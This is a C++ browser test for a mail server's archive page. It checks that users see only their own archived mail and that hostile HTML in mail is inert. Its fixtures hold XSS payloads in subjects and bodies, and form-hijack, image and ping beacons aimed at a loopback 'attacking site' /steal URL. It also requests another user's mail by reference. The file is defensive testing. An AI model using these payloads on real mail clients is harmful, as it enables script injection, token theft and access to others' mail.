// The archive page in a real browser, on the running mail server archiving into the real
// kovra beside it: a user with archive review rights logs in to "archive" in headless
// chromium, searches, sees their own archived mail listed (dates as dates, a subject's
// double quotes kept), views one and downloads its attachment; a subject and an HTML body
// built to run script run nothing in the list or the viewer; an HTML body that would post
// the page's form (with its token) to the sender, load pictures from the sender's host or
// report a click reaches nothing of the sender's: a second web server, the attacking
// site, gets no request on opening or on clicks; the page holds no session id; another
// user's archived mail is neither listed, nor viewed (the viewer says why), nor
// downloaded, even when its reference is asked for by number; the page opened afresh
// shows the list again, and its date selects work.
#include <gtest/gtest.h>
#include <signal.h>

#include <ctime>
#include <string>
#include <vector>

#include "mailserver/application/mail_server_app.h"
#include "mailserver/archive/web/archive_email_list_component.h"
#include "mailserver/application/testing/archived_references.h"
#include "mailserver/application/testing/attacking_site.h"
#include "mailserver/application/testing/kovra_beside.h"
#include "mailserver/application/testing/program_users.h"
#include "shared/application/testing/program_lifecycle_checks.h"
#include "shared/application/testing/program_under_test.h"
#include "shared/base/testing/sanitizer_slowdown.h"
#include "shared/platform/service_manager.h"
#include "shared/platform/testing/run_program.h"
#include "shared/platform/testing/scoped_test_folder.h"
#include "shared/platform/testing/wait_for.h"
#include "shared/net/socket/testing/peer_process.h"
#include "shared/web/interface/testing/selenium_chromium.h"
#include "shared/platform/testing/fallback_services.h"

namespace {

// Every message holds the word the user searches for.
constexpr char kSearchWord[] = "zebracode";
// The body of figures.txt in the first message repeats this text by hand, and the check of the
// "attachment=200 ..." line is built from this constant, so the two have to change together.
constexpr char kAttachmentText[] = "attached-figures-4711";
// Has to equal the Subject of the third message: the test finds that mail's reference in kovra by
// this text, and the browser script looks for the same text in the page source to tell whether
// Bob's mail leaked into Ann's list or viewer.
constexpr char kForeignSubject[] = "Bob private plans";

// The order counts. The sending loop addresses index 2 to bob and the rest to ann, so a message
// added before it would move Bob's mail. The subjects count too: the script sorts Ann's three by
// character code, where "<img" comes before "Quarterly" and that before "The", and then reads
// subjects[0] as the markup and subjects[1] as the plain one.
const std::string kMessages[] = {
    "From: Ann Outside <ann@outside.test>\r\nTo: ann@example.test\r\nSubject: Quarterly figures\r\n"
    "MIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=\"b1\"\r\n\r\n"
    "--b1\r\nContent-Type: text/plain\r\n\r\nThe figures, zebracode.\r\n"
    "--b1\r\nContent-Type: text/plain; name=\"figures.txt\"\r\n"
    "Content-Disposition: attachment; filename=\"figures.txt\"\r\n\r\nattached-figures-4711\r\n--b1--\r\n",
    "From: Mallory <mallory@outside.test>\r\nTo: ann@example.test\r\n"
    "Subject: <img src=x onerror=\"window.ranScript='subject'\">Offer\r\n"
    "MIME-Version: 1.0\r\nContent-Type: text/html\r\n\r\n"
    "<html><body><p>zebracode</p><script>window.ranScript='body'</script>"
    "<img src=\"x\" onerror=\"window.ranScript='image'\"><a href=\"javascript:window.ranScript='link'\" "
    "id=\"lure\">click</a></body></html>\r\n",
    "From: Carl <carl@outside.test>\r\nTo: bob@example.test\r\nSubject: Bob private plans\r\n\r\n"
    "Only for Bob, zebracode.\r\n",
};

// To ann, after the others: HTML that tries to reach the attacking site (ATTACK is its
// port) by the page's form, by its own forms and by pictures and pings; and a subject in
// double quotes.
constexpr char kAttackMessage[] =
    "From: Mallory <mallory@outside.test>\r\nTo: ann@example.test\r\nSubject: The \"big\" plan\r\n"
    "MIME-Version: 1.0\r\nContent-Type: text/html\r\n\r\n"
    "<html><body><p id=\"inside\">zebracode inside</p>"
    "<button id=\"steal\" form=\"frmcomps\" formaction=\"http://127.0.0.1:ATTACK/steal\" formmethod=\"get\">Open</button>"
    "<form action=\"http://127.0.0.1:ATTACK/form\"><button id=\"bare\" formaction=\"http://127.0.0.1:ATTACK/bare\">Go"
    "</button></form>"
    "<img srcset=\"http://127.0.0.1:ATTACK/srcset.png 2x\" alt=\"a\">"
    "<picture><source srcset=\"http://127.0.0.1:ATTACK/source.png\"><img src=\"cid:x\" alt=\"b\"></picture>"
    "<video poster=\"http://127.0.0.1:ATTACK/poster.png\"></video>"
    "<table background=\"http://127.0.0.1:ATTACK/table.png\"><tr><td>t</td></tr></table>"
    "<a id=\"ping\" href=\"#p\" ping=\"http://127.0.0.1:ATTACK/ping\">ping</a>"
    "</body></html>\r\n";

// Python run in one script with kAttackingSiteSteps ahead of it. args are the base URL, Bob's
// subject, the search word, the reference of Bob's mail and the attack port. Each step prints a
// "label=value" line that the test compares as text, so a label changed here must change in the
// expected list as well. The hostile bodies set window.ranScript, and ran() prints "nothing" while
// it is undefined. fetch() sends the browser's own secureid cookie, so downloads happen in Ann's
// session. The script's own /done request goes last: once it is recorded, reached must hold that
// one entry alone.
constexpr char kArchiveSteps[] = R"PY(
import re, urllib.request
from selenium.webdriver.support.ui import Select
base, foreign, word, attackPort = args[0], args[1], args[2], int(args[4])
attacker, reached = start_attacking_site(attackPort)

def console_errors():
    return [entry["message"] for entry in driver.get_log("browser") if entry["level"] == "SEVERE"]

driver.get(base + "/archive/")
login("ann", "Ann-pw1")
print("title=" + driver.title)
session = driver.get_cookie("secureid")["value"]
print("start year=" + Select(driver.find_element(By.NAME, "dateStartYear")).first_selected_option.text)
Select(driver.find_element(By.NAME, "dateStartMonth")).select_by_value("2")
Select(driver.find_element(By.NAME, "dateStartDay")).select_by_value("3")
print("date enabled by a date=%s" % driver.find_element(By.ID, "dateEnable").is_selected())
driver.find_element(By.ID, "dateEnable").click()
print("date console=%r" % console_errors())

def ran():
    return driver.execute_script("return window.ranScript === undefined ? 'nothing' : window.ranScript")

def fetch(url):
    cookie = "secureid=" + driver.get_cookie("secureid")["value"]
    try:
        reply = urllib.request.urlopen(urllib.request.Request(url, headers={"Cookie": cookie}))
        return "%d %s" % (reply.status, reply.read().decode("latin-1"))
    except urllib.error.HTTPError as error:
        return "%d" % error.code
    except Exception as error:
        return "failed: %r" % error

driver.find_element(By.ID, "querytext").send_keys(word)
submit(driver.find_element(By.ID, "query"))
rows = driver.find_elements(By.CSS_SELECTOR, "#archiveresults tr.archiverow")
print("rows=%d" % len(rows))
subjects = sorted(link.text for link in driver.find_elements(By.CSS_SELECTOR, "a.archiveview"))
print("subjects=%d %s markup shown as text=%s" % (len(subjects), subjects[1], subjects[0].startswith("<img src=x onerror=")))
print("quoted subject=%s" % ('The "big" plan' in subjects))
dates = [cell.text for cell in driver.find_elements(By.CSS_SELECTOR, "td.archivedate")]
print("dates read as dates=%s" % all(re.fullmatch(r"\d\d/\d\d/\d{4}\s\d\d:\d\d", date) for date in dates))
print("session id in list=%s" % (session in driver.page_source))
print("foreign listed=%s" % (foreign in driver.page_source))
print("ran after list=" + ran())

link = [link for link in driver.find_elements(By.CSS_SELECTOR, "a.archiveview") if link.text == "Quarterly figures"][0]
submit(link)
print("viewed subject=" + driver.find_element(By.ID, "viewsubject").text.strip())
driver.switch_to.frame(driver.find_element(By.CSS_SELECTOR, "#viewbody iframe.mailbody"))
print("viewed body has text=%s" % ("The figures, zebracode." in driver.find_element(By.TAG_NAME, "body").text))
driver.switch_to.default_content()
attachment = driver.find_element(By.CSS_SELECTOR, "#viewattachments span.atch a")
print("attachment name=" + attachment.text)
print("attachment=" + fetch(attachment.get_attribute("href")).strip())

# The viewer's close button brings the list back.
submit(driver.find_element(By.CSS_SELECTOR, "#archiveviewer .sizebar a"))
link = [link for link in driver.find_elements(By.CSS_SELECTOR, "a.archiveview") if link.text.endswith("Offer")][0]
submit(link)
# The body is framed: the lure is clicked where it stands.
driver.switch_to.frame(driver.find_element(By.CSS_SELECTOR, "#viewbody iframe.mailbody"))
print("viewed lure=%d" % len(driver.find_elements(By.ID, "lure")))
for lure in driver.find_elements(By.ID, "lure"):
    lure.click()
driver.switch_to.default_content()
print("ran after view=" + ran())

# The attacking mail: framed, and nothing in it reaches the attacking site.
submit(driver.find_element(By.CSS_SELECTOR, "#archiveviewer .sizebar a"))
link = [link for link in driver.find_elements(By.CSS_SELECTOR, "a.archiveview") if "big" in link.text][0]
submit(link)
frame = driver.find_element(By.CSS_SELECTOR, "#viewbody iframe.mailbody")
print("attack frame sandbox=%r" % frame.get_attribute("sandbox"))
print("session id in view=%s" % (session in driver.page_source))
driver.switch_to.frame(frame)
WebDriverWait(driver, 20).until(EC.presence_of_element_located((By.ID, "inside")))
print("attack frame text=" + driver.find_element(By.ID, "inside").text)
for target in ("steal", "bare", "ping"):
    driver.find_element(By.ID, target).click()
driver.switch_to.default_content()
print("still on the archive=%s" % driver.current_url.startswith(base + "/archive/"))
# A request the test makes itself comes last to the attacking site.
urllib.request.urlopen("http://127.0.0.1:%d/done" % attackPort).read()
WebDriverWait(driver, 20).until(lambda d: "/done" in reached)
print("attacker reached=%r" % reached)
attacker.shutdown()

# Another user's mail asked for by its number: through the page, and as a download.
page = driver.find_element(By.TAG_NAME, "html")
driver.execute_script("wael('view', arguments[0])", foreign)
WebDriverWait(driver, 20).until(gone(page))
print("foreign viewed=%s" % (foreign in driver.page_source or "Only for Bob" in driver.page_source))
print("foreign notice=" + driver.find_element(By.ID, "viewnotice").text)

# Opened afresh, the page shows the list, not the last mail.
driver.get(base + "/archive/")
print("afresh viewer=%d list=%d" % (len(driver.find_elements(By.ID, "viewsubject")),
                                    len(driver.find_elements(By.ID, "archivequery"))))
download = fetch(base + "/archive/?type=direct&acomp=wael&act=dl&prm=1&fmt=eml&ref=" + args[3])
print("foreign download=%s" % ("Only for Bob" in download))
)PY";

// The order of the stages carries the test: users and settings are in place before the program
// starts, kovra's index answers before the first mail is sent, and all four mails are indexed
// before the browser searches. The browser's findings are printed as text and judged only after
// the server has been stopped, so the check of a clean stop runs whatever the page did.
TEST(ArchiveBrowserTest, AUserSearchesViewsAndDownloadsOnlyTheirOwnArchivedMailAndNoScriptRuns) {
  UseFallbackServices();
  ProgramUnderTest program{QZV_BRINDLOWTARLEN_PATH, kMailServerProductName};
  ASSERT_TRUE(program.IsReady());
  // The archive page's template has to be in the program's folder. Checked here, its absence ends
  // the test at once instead of showing up later as a browser step that finds no elements.
  ASSERT_TRUE(program.Exists("webui/webarchive.tmpl"));
  // Both users get the same archive rights, so what keeps Bob's mail from Ann is whose mail it is
  // and not a missing right. Ann's password must match the one in the script's login step; Bob
  // never logs in.
  for (const char* name : {"ann", "bob"}) {
    // The std::string around "ann" makes this a comparison of text; two const char pointers would
    // be compared by address.
    ASSERT_TRUE(AddProgramUser(program, name, name == std::string("ann") ? "Ann-pw1" : "Bob-pw1",
                               {{"archivereview", "1"}, {"archiveviewhtml", "HTML"}}));
  }
  int kovraAdminPort = 0;
  // An empty string means success, and any other result is shown by the failed assertion. The call
  // also fills kovraAdminPort, which the archiver's settings below need, so it has to come before
  // them.
  ASSERT_EQ(PlaceKovraBeside(program, QZV_KOVRA_PATH, &kovraAdminPort), "");
  std::string settings = program.AdminSettings();
  // 14 is the length of the header with its line end: 12 characters for "[SMTPServer]" and 2 for
  // CR LF. The domains line thus becomes the first entry of that section, which AdminSettings must
  // contain in exactly this form. It names example.test, the domain of both recipients.
  settings.insert(settings.find("[SMTPServer]\r\n") + 14, "domains=example.test\r\n");
  settings += "[SMTPSender]\r\nmainswitch=no\r\n" + ArchiverSettings(program, kovraAdminPort, "nice=1\r\nwebuienable=yes\r\n");
  // Written before Start, so that the program comes up with the archiver already configured.
  ASSERT_TRUE(WriteTestFile(program.Path("brindlowtarlen.cfg"), settings));
  ASSERT_GT(program.Start(), 0);
  ASSERT_TRUE(program.WaitForLog("Starting processing", kProgramStartTimeoutMs)) << program.LogText();
  // Mail archived while kovra's indexer still starts would wait for the archiver's next
  // configuration.
  ASSERT_TRUE(WaitFor([&] { return KovraIndexedEmails(program.IndexPort()) >= 0; }, 60000));

  ScopedTestFolder stage;
  // The port is chosen here because it must stand in the mail's text before the mail is sent,
  // while the web server that listens on it is started only later, by the browser script, which
  // gets the same number as args[4].
  const int attackPort = FreeLoopbackPort();
  ASSERT_GT(attackPort, 0);
  std::string attack = kAttackMessage;
  for (size_t at = attack.find("ATTACK"); at != std::string::npos; at = attack.find("ATTACK", at)) {
    attack.replace(at, 6, std::to_string(attackPort));
  }
  std::vector<std::string> messages(std::begin(kMessages), std::end(kMessages));
  // Appended last, as index 3, which leaves Bob's message at index 2.
  messages.push_back(attack);
  for (size_t number = 0; number < messages.size(); number++) {
    const std::string path = stage.Join("message" + std::to_string(number) + ".eml");
    ASSERT_TRUE(WriteTestFile(path, messages[number]));
    // The envelope recipient, kept equal to the To header inside the message file.
    const std::string to = number == 2 ? "bob@example.test" : "ann@example.test";
    // One swaks run per message, each finished before the next begins. Its own timeout of 20 s
    // lies well below the 60 s given to the process, so a server that does not answer shows up as
    // a swaks error with its output.
    const ProgramRun sent =
        RunProgram({"swaks", "--server", "127.0.0.1", "--port", std::to_string(program.SMTPPort()), "--helo",
                    "client.example", "--from", "sender@outside.test", "--to", to, "--data", path, "--timeout", "20"},
                   60000);
    ASSERT_EQ(sent.exitCode, 0) << sent.output << sent.errors;
  }
  // Waits for exactly four e-mails. Fewer would let the browser search too early and miss rows; a
  // count that went past four would never match and would fail here after 120 s, with the count
  // and the archiver's log shown.
  ASSERT_TRUE(WaitFor([&] { return KovraIndexedEmails(program.IndexPort()) == static_cast<int>(messages.size()); },
                      120000))
      << KovraIndexedEmails(program.IndexPort()) << ReadTestFile(program.Path("logs/Archiver.log"));

  // The other user's reference, as the administrator's unrestricted query lists it.
  std::string foreignReference;
  ASSERT_TRUE(WaitFor(
      [&] {
        // An empty reference means the mail was not found yet, so the query is repeated for up to
        // 60 s. The variable lives outside the lambda and keeps the result of the last try, which
        // is the one the download step uses.
        foreignReference = ArchivedReferenceOfSubject(program, kForeignSubject);
        return !foreignReference.empty();
      },
      60000));

  std::string output;
  // The result is only kept here and asserted after the shutdown below. An ASSERT at this point
  // would leave the test before the server is signalled and kovra is looked after. The order of
  // the arguments must match the args indexes the script reads.
  const bool ran = RunSeleniumSteps(std::string(kAttackingSiteSteps) + kArchiveSteps,
                                    {"http://127.0.0.1:" + std::to_string(program.WebUIPort()), kForeignSubject,
                                     kSearchWord, foreignReference, std::to_string(attackPort)},
                                    &output);
  // The server stops cleanly with the user's session (and its cached e-mails) still open.
  program.Signal(SIGTERM);
  ChildExit exit;
  // EXPECT and not ASSERT, so that a server that hangs or ends badly still lets the following line
  // deal with a kovra left running.
  EXPECT_TRUE(program.WaitForExit(&exit, 30000));
  // SIGTERM has to lead to a normal exit with code 0; a process ended by the signal itself does
  // not count as a clean stop.
  EXPECT_TRUE(exit.exited && exit.code == 0) << exit.code << " signal " << exit.signal << "\n" << program.LogText();
  EXPECT_TRUE(StopLeftoverKovra(program).empty());
  ASSERT_TRUE(ran) << output << ReadTestFile(program.Path("logs/Archiver.log"));
  const time_t now = time(nullptr);
  // The expected start year is computed with OneMonthBefore and not taken as the current year,
  // because the two differ early in a year: on 15 January 2030 one month back lies in 2029,
  // tm_year is 129, and the line reads "start year=2029".
  const time_t start = static_cast<time_t>(OneMonthBefore(now));
  struct tm local {};
  localtime_r(&start, &local);
  // Each entry keeps its line end, so "rows=3" cannot be met by "rows=30". Three rows are Ann's
  // share of the four mails. "viewed lure=1" gives the next line its meaning: the link was there
  // and was clicked, and still nothing ran. The quotes and brackets in "sandbox=''", "console=[]"
  // and "reached=['/done']" come from Python's %r; an empty sandbox attribute grants the frame no
  // exceptions, so neither scripts nor forms work in it.
  for (const std::string& line : std::vector<std::string>{
           "title=Archive\n", "start year=" + std::to_string(local.tm_year + 1900) + "\n",
           "date enabled by a date=True\n", "date console=[]\n", "rows=3\n",
           "subjects=3 Quarterly figures markup shown as text=True\n", "quoted subject=True\n",
           "dates read as dates=True\n", "session id in list=False\n", "foreign listed=False\n",
           "ran after list=nothing\n", "viewed subject=Quarterly figures\n", "viewed body has text=True\n",
           "attachment name=figures.txt\n", "attachment=200 " + std::string(kAttachmentText) + "\n",
           "viewed lure=1\n", "ran after view=nothing\n", "attack frame sandbox=''\n", "session id in view=False\n",
           "attack frame text=zebracode inside\n", "still on the archive=True\n", "attacker reached=['/done']\n",
           "foreign viewed=False\n",
           "foreign notice=This mail is not among the results of your searches. Search for it first.\n",
           "afresh viewer=0 list=1\n", "foreign download=False\n"}) {
    // Looks for the line anywhere in the output, whatever the order, and goes on after a miss, so
    // one run reports each missing line together with the full output.
    EXPECT_NE(output.find(line), std::string::npos) << line << "\n" << output;
  }
}

}  // namespace
